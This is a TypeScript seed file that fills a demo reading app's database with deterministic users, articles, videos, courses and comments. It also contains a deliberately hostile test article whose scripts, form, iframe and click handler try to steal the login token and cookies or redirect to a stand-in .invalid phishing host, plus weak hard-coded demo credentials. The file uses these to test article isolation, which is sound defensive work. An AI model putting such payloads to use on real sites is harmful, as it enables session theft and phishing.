// The first-start content: deterministic, written from the word lists, so every fresh database is alike.
import type { Db } from './db';
import { addComment, addMark, Kind, recordHistory, toggleCommentLike, type KindValue } from './actions';
import { formatTime } from './clock';
import { hashPasswordAtStart } from './passwords';
import * as W from './words';
import { pictureAddress } from './media/pictures';

/** Placeholder for the service's origin inside stored HTML; replaced when an answer is built. */
export const ORIGIN = '{{origin}}';

/**
 * The account with this number gets user id 1, and the seeding of conversations and personal lists
 * writes to that id directly.
 */
export const DEMO_PHONE = '13800000000';
export const DEMO_PASSWORD = '123456';
/** A second registered account (same password), for tests that need another reader. */
export const SECOND_PHONE = '13800000001';
export const HOSTILE_TITLE = '安全测试：不可信的正文';

/**
 * Months count from 0, so this is 1 March 2026, 02:00 UTC. The seeded times are reckoned from this
 * fixed moment and not from the current clock, which would make each database different.
 */
const T0 = Date.UTC(2026, 2, 1, 2, 0, 0);
const HOUR = 3600 * 1000;

/**
 * A small generator with 32 bits of state: the same seed gives the same sequence. Math.imul and
 * >>> 0 keep the arithmetic within 32 bits; plain multiplication would lose low bits and change
 * the sequence.
 */
function random(seedValue: number): () => number {
  let a = seedValue >>> 0;
  return () => {
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    // Dividing by 2^32 gives a value from 0 up to but not including 1, which int relies on to stay
    // within its upper bound.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

/**
 * One generator is shared by all the seeding below, so each draw shifts those after it: adding,
 * removing or reordering a call changes the content from there on.
 */
let rnd = random(20260301);
/**
 * Both ends are included: int(3, 9) spans seven values, so a draw of 0 gives 3 and one just below
 * 1 gives 9.
 */
const int = (lo: number, hi: number): number => lo + Math.floor(rnd() * (hi - lo + 1));
/**
 * The list must not be empty; an empty one yields undefined in spite of the return type.
 */
const pick = <T>(list: readonly T[]): T => list[int(0, list.length - 1)];

interface Words {
  k: string;
  k2: string;
}

/**
 * The number, city and adjective are drawn before the replacing, whether or not the pattern uses
 * them, so each call takes three draws. A placeholder that occurs twice gets the same value both
 * times.
 */
function fill(pattern: string, w: Words): string {
  return pattern
    .replaceAll('{k2}', w.k2)
    .replaceAll('{k}', w.k)
    .replaceAll('{n}', String(int(3, 9)))
    .replaceAll('{city}', pick(W.CITIES))
    .replaceAll('{adj}', pick(W.ADJECTIVES));
}

function paragraph(w: Words, sentences: number): string {
  const parts: string[] = [];
  for (let i = 0; i < sentences; i++) parts.push(fill(pick(W.SENTENCES), w));
  return `<p>${parts.join('')}</p>`;
}

/**
 * Builds an opening paragraph, up to four headed sections and a closing one. The second section
 * carries a picture and the third a list.
 */
function articleBody(w: Words, pictures: string[], id: number): string {
  const html: string[] = [paragraph(w, 4)];
  // Sorts a copy, since sort works in place and would otherwise reorder the shared word list for
  // the articles that follow.
  const headings = [...W.HEADINGS].sort(() => rnd() - 0.5).slice(0, 4);
  // An article without cover pictures still gets one in its body, under the suffix -9, which the
  // covers (1 to 3) do not use.
  const inline = pictures.length > 0 ? pictures : [pictureAddress('cover', `${id}-9`)];
  headings.forEach((heading, i) => {
    html.push(`<h2>${heading}</h2>`, paragraph(w, int(3, 5)));
    if (i === 1) html.push(`<p><img src="${ORIGIN}${inline[0]}" alt="${w.k}"></p>`, paragraph(w, 3));
    // The list has three to five items by id: article 7 gives 7 % 3 = 1 and so four items.
    if (i === 2)
      html.push(
        `<ul>${W.LIST_ITEMS.slice(0, 3 + (id % 3))
          .map((item) => `<li>${item}</li>`)
          .join('')}</ul>`,
      );
  });
  html.push(`<h3>写在最后</h3>`, paragraph(w, 2));
  return html.join('\n');
}

/**
 * Test content that must be stored and served exactly as written, since it checks that an article
 * body cannot reach the app around it. Its scripts, form, inner frame and click handler each try a
 * different way out. The .invalid domain is reserved and never resolves, so nothing is sent
 * anywhere even if one of them gets through.
 */
const HOSTILE_BODY = `<h2>这是一篇用来检验正文隔离的文章</h2>
<p>正文里夹带了试图越界的脚本、表单和内嵌页面；在阅读页中它们都应当无法触及应用本身。</p>
<script>try { parent.postMessage({ stolen: localStorage.getItem('loginToken'), cookie: document.cookie }, '*'); } catch (e) {}</script>
<script>try { document.title = 'LEAK:' + (parent.localStorage ? parent.localStorage.length : ''); } catch (e) {}</script>
<script>try { top.location.href = 'https://example.invalid/phish'; } catch (e) {}</script>
<script>alert('不可信的正文弹窗');</script>
<form action="https://example.invalid/collect" method="post"><input name="token" value="x"><button type="submit">提交</button></form>
<iframe src="https://example.invalid/frame" width="300" height="120"></iframe>
<p onclick="parent.location='https://example.invalid'">如果你能读到这里，说明正文照常显示。</p>`;

/**
 * articles and videos are the last ids given out. Ids run from 1 without gaps, so these numbers
 * also serve as loop bounds.
 */
interface Seeded {
  users: number[];
  articles: number;
  videos: number;
}

function seedUsers(db: Db): number[] {
  // Hashed once and stored for both accounts that can use the password.
  const hash = hashPasswordAtStart(DEMO_PASSWORD);
  const insert = db.prepare(
    'INSERT INTO users (id, phone, nickname, password_hash, avatar_path, sex, created_at, updated_at) VALUES (?, ?, ?, ?, ?, ?, ?, ?)',
  );
  const at = formatTime(T0 - 90 * 24 * HOUR);
  insert.run(1, DEMO_PHONE, '岚舟读者', hash, pictureAddress('avatar', '1'), 1, at, at);
  insert.run(2, SECOND_PHONE, '晨间读者', hash, pictureAddress('avatar', '2'), 2, at, at);
  const ids = [1, 2];
  W.NICKNAMES.forEach((name, i) => {
    // Ids 1 and 2 are taken by the two accounts above. Padding the id to four digits makes an
    // eleven-digit number: id 3 becomes 13900000003. No password hash is stored for these users.
    const id = i + 3;
    insert.run(
      id,
      `1390000${String(id).padStart(4, '0')}`,
      name,
      null,
      pictureAddress('avatar', String(id)),
      (i % 2) + 1,
      at,
      at,
    );
    ids.push(id);
  });
  return ids;
}

/**
 * Ids spell out the place in the tree: group 2 has id 2, its second subject 22 and that subject's
 * first child 221. This holds for small lists only; an eleventh subject in group 1 would get 21,
 * the id of the first in group 2. Only the middle level is returned, so articles, videos and
 * courses belong to it.
 */
function seedSubjects(db: Db): { id: number; seed: W.SubjectSeed }[] {
  const insert = db.prepare('INSERT INTO subjects (id, pid, level, name, alias, sort) VALUES (?, ?, ?, ?, ?, ?)');
  const subjects: { id: number; seed: W.SubjectSeed }[] = [];
  W.GROUPS.forEach((group, g) => {
    const groupId = g + 1;
    insert.run(groupId, 0, 1, group.name, group.alias, g + 1);
    group.subjects.forEach((s, j) => {
      const id = groupId * 10 + j + 1;
      insert.run(id, groupId, 2, s.name, s.alias, j + 1);
      s.children.forEach((child, k) => insert.run(id * 10 + k + 1, id, 3, child, `${s.alias}-${k + 1}`, k + 1));
      subjects.push({ id, seed: s });
    });
  });
  return subjects;
}

/**
 * Takes two neighbouring key words and wraps at the end: with five keys and i = 9 these are the
 * fifth and the first. A subject needs at least one key, and with just one both words are the
 * same.
 */
function wordsOf(s: W.SubjectSeed, i: number): Words {
  return { k: s.keys[i % s.keys.length], k2: s.keys[(i + 1) % s.keys.length] };
}

function seedArticles(db: Db, subjects: { id: number; seed: W.SubjectSeed }[]): number {
  const insert = db.prepare(
    'INSERT INTO articles (id, subject_id, name, summary, content, pictures, view_count, publish_time, rank) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)',
  );
  let id = 0;
  // Six articles a subject; a development setting asks for more rounds, for a longer feed.
  const rounds = Number(process.env.SEED_ARTICLE_ROUNDS) || 6;
  // An unset, zero or non-numeric setting falls back to six rounds. The subjects form the inner
  // loop, so neighbouring articles belong to different subjects. Another number of rounds also
  // changes the videos and courses made later, because it uses up more random draws.
  for (let round = 0; round < rounds; round++) {
    for (const s of subjects) {
      id += 1;
      const w = wordsOf(s.seed, round + id);
      // Covers all three feed layouts in turn: article 4 gets one picture, 5 gets three and 6
      // none.
      const pictures =
        id % 3 === 0
          ? []
          : id % 3 === 1
            ? [pictureAddress('cover', `${id}-1`)]
            : [1, 2, 3].map((n) => pictureAddress('cover', `${id}-${n}`));
      const views = id % 5 === 0 ? int(10001, 60000) : id === 10 ? 10000 : int(30, 9999);
      // Each article is five hours older than the one before it, so article 1 is the newest, and
      // rank follows the same order.
      insert.run(
        id,
        s.id,
        fill(pick(W.TITLE_PATTERNS), w),
        fill(pick(W.SUMMARY_PATTERNS), w),
        articleBody(w, pictures, id),
        pictures.join(','),
        views,
        formatTime(T0 - id * 5 * HOUR),
        id,
      );
    }
  }
  // The isolation article takes the last id. Its rank of 100000 and its age of 2000 hours put it
  // behind the regular articles as long as there are fewer than 400 of them, at five hours each.
  id += 1;
  insert.run(
    id,
    subjects[subjects.length - 2].id,
    HOSTILE_TITLE,
    '一篇专门用来检查正文是否被隔离的文章。',
    HOSTILE_BODY,
    '',
    12,
    formatTime(T0 - 2000 * HOUR),
    100000,
  );
  return id;
}

function seedVideos(db: Db, subjects: { id: number; seed: W.SubjectSeed }[]): number {
  const insert = db.prepare(
    'INSERT INTO videos (id, subject_id, name, vid, size, duration, zan_num, picture, created_at) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)',
  );
  const count = 48;
  for (let id = 1; id <= count; id++) {
    const s = subjects[(id - 1) % subjects.length];
    // Twelve hex digits derived from the id alone, with no random draw: video 1 gets 00009e3779b1.
    // For 48 videos the products stay far below 2^53 and under twelve digits, so they are exact,
    // uncut and all different.
    const vid = (id * 2654435761).toString(16).padStart(12, '0').slice(-12);
    insert.run(
      id,
      s.id,
      fill(pick(W.VIDEO_PATTERNS), wordsOf(s.seed, id)),
      vid,
      int(2_000_000, 90_000_000),
      int(30, 600),
      id % 4 === 0 ? 0 : int(1, 300),
      pictureAddress('cover', `v${id}`),
      formatTime(T0 - id * 7 * HOUR),
    );
  }
  return count;
}

function seedCourses(db: Db, subjects: { id: number; seed: W.SubjectSeed }[]): void {
  const insert = db.prepare(
    'INSERT INTO courses (id, subject_id, name, picture, virtual_buy_count, price_json, tags_json, teachers_json) VALUES (?, ?, ?, ?, ?, ?, ?, ?)',
  );
  for (let id = 1; id <= 34; id++) {
    const s = subjects[(id - 1) % subjects.length];
    // Every seventh course has no tags; the others get one to five, as far as the tag list
    // reaches: course 9 gives 1 + 9 % 5 = 5.
    const tags = id % 7 === 0 ? [] : [...W.COURSE_TAGS].sort(() => rnd() - 0.5).slice(0, 1 + (id % 5));
    // One to four teachers, taken in sequence from a start that moves with the course id. The
    // picture key comes from the teacher's place in the list, so a teacher looks the same in each
    // course.
    const teachers = Array.from({ length: 1 + (id % 4) }, (_, t) => {
      const n = (id + t) % W.TEACHERS.length;
      return { name: W.TEACHERS[n], avatar: pictureAddress('avatar', `t${n + 1}`) };
    });
    insert.run(
      id,
      s.id,
      fill(pick(W.COURSE_PATTERNS), wordsOf(s.seed, id)),
      pictureAddress('cover', `c${id}`),
      int(12, 9800),
      JSON.stringify(W.PRICES[id % W.PRICES.length]),
      JSON.stringify(tags),
      JSON.stringify(teachers),
    );
  }
}

function seedTexts(db: Db): void {
  const at = formatTime(T0 - 30 * 24 * HOUR);
  const hot = db.prepare('INSERT INTO hot_words (id, content, num, created_at, updated_at) VALUES (?, ?, ?, ?, ?)');
  // The counts fall steadily: 5000, 4777, 4554, 4280. The extra of at most 34 makes the steps
  // uneven but cannot outweigh the 240, so the order of the word list is kept. They stay positive
  // for the first 21 words.
  W.HOT_WORDS.forEach((word, i) => hot.run(i + 1, word, 5000 - i * 240 + (i % 3) * 17, at, at));
  const banner = db.prepare('INSERT INTO banners (id, name, img_app_url, picture) VALUES (?, ?, ?, ?)');
  // The link carries the banner's own id, which the topic page looks up among its topics; a banner
  // without a topic stores an empty link.
  W.BANNERS.forEach((b, i) =>
    banner.run(i + 1, b.name, b.topic ? `/web/topic.html?id=${i + 1}` : '', pictureAddress('banner', String(i + 1))),
  );
  const version = db.prepare(
    'INSERT INTO versions (type, version, update_detail, is_force, download_path, publish_time) VALUES (?, ?, ?, ?, ?, ?)',
  );
  version.run(1, '1.0.0', '1. 阅读页排版优化\n2. 修复已知问题', 2, '/web/download.html', at);
  version.run(2, '1.0.0', '1. 阅读页排版优化\n2. 修复已知问题', 2, null, at);
}

function seedConversations(db: Db, seeded: Seeded): void {
  const others = seeded.users.filter((u) => u > 2);
  let clock = T0 - 45 * 24 * HOUR;
  // Each call moves the clock on by 5 to 90 minutes, so the order of calls is the order of times
  // and a reply is always later than the comment it answers.
  const next = (): string => formatTime((clock += int(5, 90) * 60 * 1000));
  const parentOf = (id: number) =>
    db.prepare('SELECT id, kind, target_id, pid, user_id FROM comments WHERE id = ?').get(id) as Parameters<
      typeof toggleCommentLike
    >[2];
  // Writes one top comment, its replies and its likes, and returns the top comment's id. Each of
  // the other users likes it with a chance of 0.3; the author is drawn too but skipped, so nobody
  // likes their own comment here.
  const thread = (kind: KindValue, target: number, author: number, replies: number): number => {
    const id = addComment(db, author, kind, target, pick(W.COMMENTS), next());
    for (let r = 0; r < replies; r++) addComment(db, pick(others), kind, target, pick(W.REPLIES), next(), parentOf(id));
    const likers = others.filter(() => rnd() < 0.3);
    for (const u of likers) if (u !== author) toggleCommentLike(db, u, parentOf(id), next());
    return id;
  };
  // Stops before the last article, the isolation one, which therefore gets no comments.
  for (let a = 1; a < seeded.articles; a++) {
    // Articles 3, 7, 11 and so on stay without comments, to give the empty state. Of the rest,
    // every sixth counted from 1 opens with a long thread of 4 to 12 replies, as 1 and 13 do; 7
    // fits both rules and stays empty.
    const tops = a % 4 === 3 ? 0 : int(1, 4);
    for (let c = 0; c < tops; c++)
      thread(Kind.article, a, pick(others), c === 0 && a % 6 === 1 ? int(4, 12) : int(0, 2));
  }
  for (let v = 1; v <= seeded.videos; v += 2) thread(Kind.video, v, pick(others), int(0, 3));
  // The demo reader's own comments, with replies and likes from others (their notices) and a reply of their own.
  for (let i = 0; i < 14; i++) {
    // Runs over articles 2 to 41 in steps of three. The video threads below use the even ids 2 to
    // 28, which the loop over odd videos left without comments.
    const a = 2 + i * 3;
    const id = thread(Kind.article, a, 1, i % 3 === 0 ? 5 : 1);
    toggleCommentLike(db, others[i % others.length], parentOf(id), next());
    thread(Kind.video, 2 + i * 2, 1, 1);
  }
  // pid = 0 keeps to top comments. The three oldest on articles by other users each get an answer
  // from the demo reader.
  const someoneElse = db
    .prepare('SELECT id FROM comments WHERE user_id != 1 AND pid = 0 AND kind = 1 ORDER BY id LIMIT 3')
    .all() as { id: number }[];
  for (const c of someoneElse)
    addComment(db, 1, Kind.article, parentOf(c.id).target_id, pick(W.REPLIES), next(), parentOf(c.id));
}

function seedDemoLists(db: Db): void {
  let clock = T0 - 10 * 24 * HOUR;
  const next = (): string => formatTime((clock += int(10, 300) * 60 * 1000));
  // Fourteen rounds reach article 82 (4 + 13 * 6) and video 41 (2 + 13 * 3), so at least that many
  // must be seeded; the personal lists join on the target and would drop entries without one.
  for (let i = 0; i < 14; i++) {
    addMark(db, 'likes', 1, Kind.article, 1 + i * 5, next());
    addMark(db, 'likes', 1, Kind.video, 1 + i * 3, next());
    addMark(db, 'collects', 1, Kind.article, 3 + i * 4, next());
    addMark(db, 'collects', 1, Kind.video, 2 + i * 3, next());
    recordHistory(db, 1, Kind.article, 4 + i * 6, next());
    recordHistory(db, 1, Kind.video, 5 + i * 2, next());
  }
  addMark(db, 'likes', 2, Kind.article, 1, next());
  const search = db.prepare('INSERT INTO search_history (user_id, content, created_at) VALUES (1, ?, ?)');
  for (const word of ['人工智能', '租房合同', '烘焙']) search.run(word, next());
}

export function seed(db: Db): void {
  // Restarts the sequence, so a second database seeded in the same process gets the same content
  // instead of carrying on where the first one stopped.
  rnd = random(20260301);
  // The order is fixed twice over: later steps use the ids made by earlier ones, and all of them
  // share the one random sequence.
  const users = seedUsers(db);
  const subjects = seedSubjects(db);
  const articles = seedArticles(db, subjects);
  const videos = seedVideos(db, subjects);
  seedCourses(db, subjects);
  seedTexts(db);
  seedConversations(db, { users, articles, videos });
  seedDemoLists(db);
}
